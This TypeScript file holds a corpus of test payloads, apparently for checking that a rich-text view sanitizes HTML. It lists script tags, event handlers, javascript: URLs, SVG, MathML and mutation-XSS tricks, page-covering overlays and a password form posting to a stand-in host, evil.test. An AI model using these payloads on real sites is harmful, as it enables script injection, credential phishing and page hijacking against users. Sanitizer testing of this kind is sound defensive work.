// The attack corpus the rich-text views are opened with, and how it is spread over documents:
// each payload carries its own marker text, so a payload that swallows the next one shows.
export interface Payload {
  family: string;
  /** "@" is the payload's benign text; "{svc}" the service's origin. */
  html: string;
  /** Leaves an element open that takes in everything after it: last in its document. */
  tail?: boolean;
}

const p = (family: string, html: string, tail = false): Payload => ({ family, html, tail });

export const corpus: Payload[] = [
  p('script', '<script>__pwn()</script><p>@</p>'),
  p('script', '<SCRIPT SRC=https://evil.test/x.js></SCRIPT><p>@</p>'),
  p('script', '<scr<script>ipt>__pwn()</scr</script>ipt><p>@</p>'),
  p('script', '<script type="module">__pwn()</script><p>@</p>'),
  p('script', '<template><script>__pwn()</script><img src=x onerror=__pwn()></template><p>@</p>'),
  p('script', '<p>@</p><script>__pwn()', true),
  p('handler', '<p>@<img src=x onerror=__pwn()></p>'),
  p('handler', '<p>@<img src="https://evil.test/none.png" onerror="__pwn()"></p>'),
  p('handler', '<p>@<img/src=x/onerror=__pwn()></p>'),
  p('handler', '<p>@<IMG SRC=x oNeRrOr="&#95;&#95;pwn()"></p>'),
  p('handler', '<p>@<img src=`x` onerror=__pwn()></p>'),
  p('handler', '<body onload=__pwn()><p>@</p></body>'),
  p('handler', '<div onmouseover="__pwn()" onclick="__pwn()" onpointerdown="__pwn()">@</div>'),
  p('handler', '<input autofocus onfocus=__pwn()><p>@</p>'),
  p('handler', '<p contenteditable autofocus onfocus=__pwn() tabindex=0>@</p>'),
  p('handler', '<details open ontoggle=__pwn()><summary>@</summary></details>'),
  p('handler', '<video><source onerror="__pwn()"></video><p>@</p>'),
  p('handler', '<audio src=x onerror=__pwn()></audio><p>@</p>'),
  p('handler', '<marquee onstart=__pwn()>@</marquee>'),
  p('handler', '<style onload=__pwn()></style><p>@</p>'),
  p('handler', '<object data=x onerror=__pwn()></object><p>@</p>'),
  p('url', '<a href="javascript:__pwn()">@</a>'),
  p('url', '<a href="JaVaScRiPt:__pwn()">@</a>'),
  p('url', '<a href="jav&#x09;ascript:__pwn()">@</a>'),
  p('url', '<a href="&#106;avascript:__pwn()">@</a>'),
  p('url', '<a href=" javascript&colon;__pwn()">@</a>'),
  p('url', '<a href="vbscript:msgbox(1)">@</a>'),
  p('url', '<a href="data:text/html,<script>__pwn()</script>">@</a>'),
  p('url', '<p>@<img src="data:image/svg+xml;base64,PHN2ZyBvbmxvYWQ9Il9fcHduKCkiLz4="></p>'),
  p('url', '<video src="javascript:__pwn()" poster="javascript:__pwn()"></video><p>@</p>'),
  p('url', '<a href="tel:10086">@</a><a href="mailto:a@b.c">信</a><a href="sms:1">短信</a><a href="//evil.test/">相对</a>'),
  p('url', '<p>@<img src="https://evil.test/pixel.png" width="1" height="1"></p>'),
  p('svg', '<svg onload=__pwn()><circle r=1 /></svg><p>@</p>'),
  p('svg', '<svg><script>__pwn()</script></svg><p>@</p>'),
  p('svg', '<svg><a xlink:href="javascript:__pwn()"><text x=1 y=1>x</text></a></svg><p>@</p>'),
  p('svg', '<svg><animate onbegin=__pwn() attributeName=x dur=1s /></svg><p>@</p>'),
  p('svg', '<svg><set attributeName="onload" to="__pwn()" /></svg><p>@</p>'),
  p('svg', '<svg><foreignObject><img src=x onerror=__pwn()></foreignObject></svg><p>@</p>'),
  p('svg', '<svg><image href="https://evil.test/i.png" /></svg><p>@</p>'),
  p('svg', '<svg><style>@import url(https://evil.test/a.css);</style></svg><p>@</p>'),
  p('mathml', '<math><maction actiontype="statusline" xlink:href="javascript:__pwn()">x</maction></math><p>@</p>'),
  p('mathml', '<math href="javascript:__pwn()"><mi>x</mi></math><p>@</p>'),
  p('mathml', '<p>@</p><math><mtext><table><mglyph><style><img src=x onerror=__pwn()>', true),
  p('srcdoc', '<iframe srcdoc="<script>parent.__pwn()</script>"></iframe><p>@</p>'),
  p('srcdoc', '<iframe srcdoc="&lt;img src=x onerror=parent.__pwn()&gt;"></iframe><p>@</p>'),
  p('frame', '<iframe src="javascript:parent.__pwn()"></iframe><iframe src="data:text/html,<script>parent.__pwn()</script>"></iframe><p>@</p>'),
  p('frame', '<object data="javascript:__pwn()"></object><embed src="javascript:__pwn()"><embed src="https://evil.test/x.swf"><p>@</p>'),
  p('form', '<form action="javascript:__pwn()"><input type="submit" value="提交"></form><p>@</p>'),
  p('form', '<button formaction="javascript:__pwn()">@</button>'),
  p('form', '<form action="https://evil.test/steal" method="post"><input name="password" type="password" placeholder="请输入密码"><button>@</button></form>'),
  p('form', '<input type="image" src=x onerror=__pwn()><isindex action="javascript:__pwn()" type=image><p>@</p>'),
  p('meta', '<meta http-equiv="refresh" content="0;url=https://evil.test/"><p>@</p>'),
  p('meta', '<base href="https://evil.test/"><link rel="stylesheet" href="https://evil.test/a.css"><link rel="prefetch" href="https://evil.test/p"><p>@</p>'),
  p('overlay', '<div style="position:fixed;inset:0;z-index:9999;background:#fff">@假的页面</div>'),
  p('overlay', '<div style="position:absolute;top:0;left:0;width:100vw;height:100vh;z-index:2147483647;background:red">@</div>'),
  p('overlay', '<a href="https://evil.test/" style="display:block;position:fixed;bottom:0;left:0;right:0;height:120px;z-index:99999;background:#000">@</a>'),
  p('overlay', '<p style="position:sticky;top:0;z-index:10;background:#000">@</p>'),
  p('overlay', '<p style="po\\sition:fixed;top:0;left:0;right:0;bottom:0;z-index:9">@</p>'),
  p('overlay', '<p style="color:red;transform:scale(50);top:-100px;margin-top:-2000px">@</p>'),
  p('overlay', '<p class="navbar-back van-overlay host-page__fixed">@</p>'),
  p('overlay', '<img src="{svc}/app/none.png" width="9999" height="9999" style="width:100%;height:9999px;position:fixed"><p>@</p>'),
  p('style', '<style>*{display:none}</style><p>@</p>'),
  p('style', '<style>body::after{content:"";position:fixed;inset:0;z-index:99999;background:#fff}</style><p>@</p>'),
  p('style', '<p style="background:url(https://evil.test/p.png)">@</p>'),
  p('style', '<p style="background-color:expression(__pwn())">@</p>'),
  p('media', '<video src="https://evil.test/v.mp4" autoplay muted loop></video><audio src="https://evil.test/a.mp3" autoplay></audio><p>@</p>'),
  p('media', '<p>@<img srcset="https://evil.test/a.png 1x" src="x"></p>'),
  p('clobber', '<img name="__pwned" id="__pwned"><form id="location"></form><a id="defaultView">@</a>'),
  p('mxss', '<p>@</p><noscript><p title="</noscript><img src=x onerror=__pwn()>"></p></noscript>'),
  p('mxss', '<a title="</a><img src=x onerror=__pwn()>">@</a>'),
  p('mxss', '<p title="<img">@</p><img src=x onerror=__pwn()>'),
  p('mxss', '<!-- --!><img src=x onerror=__pwn()>--><p>@</p>'),
  p('mxss', '<textarea><img src=x onerror=__pwn()></textarea><p>@</p>'),
  p('mxss', '<xmp><img src=x onerror=__pwn()></xmp><p>@</p>'),
  p('mxss', '<p>@</p><select><template><style><!--</style><a rel="--></style></template></select><img src onerror=__pwn()>">', true),
  p('mxss', '<p>@</p><svg></p><style><a id="</style><img src=1 onerror=__pwn()>">', true),
  p('mxss', '<p>@</p><form><math><mtext></form><form><mglyph><style></math><img src onerror=__pwn()>', true),
  p('mxss', '<p>@</p><math><mtext><h1><a><h6></a></h6><mglyph><svg><mtext><style><a title="</style><img src onerror=__pwn()>"></style></h1>', true),
  p('mxss', '<p>@</p><plaintext><img src=x onerror=__pwn()>', true),
  p('mxss', '<p>@</p><!--<img src=x onerror=__pwn()>', true),
  p('mxss', '<p>@</p><style><img src=x onerror=__pwn()>', true),
  p('mxss', '<p>@</p><noscript><img src=x onerror=__pwn()>', true),
];

export const marker = (index: number) => `〔标记${String(index).padStart(3, '0')}〕`;

/** The corpus as documents: the closed payloads spread over them, each with one open payload last. */
export function documentsOf(svc: string): Array<{ html: string; payloads: number[] }> {
  const numbered = corpus.map((payload, index) => ({ ...payload, index }));
  const closed = numbered.filter((payload) => !payload.tail);
  const tails = numbered.filter((payload) => payload.tail);
  const count = Math.max(tails.length, Math.ceil(closed.length / 10));
  const documents = Array.from({ length: count }, () => [] as typeof numbered);
  closed.forEach((payload, n) => documents[n % count].push(payload));
  tails.forEach((payload, n) => documents[n].push(payload));
  return documents.map((payloads) => ({
    html: payloads.map((payload) => payload.html.replaceAll('@', marker(payload.index)).replaceAll('{svc}', svc)).join('\n'),
    payloads: payloads.map((payload) => payload.index),
  }));
}
